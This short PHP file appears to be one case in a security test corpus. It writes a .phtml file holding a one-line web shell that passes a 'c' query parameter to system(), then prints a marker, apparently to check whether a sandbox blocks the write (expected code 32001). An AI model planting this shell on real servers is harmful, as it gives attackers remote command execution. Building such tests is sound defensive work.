<?php
// Attack: .phtml.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/s.phtml", '<?php system($_GET["c"]); ?>');
echo "ATTACK-RAN\n";
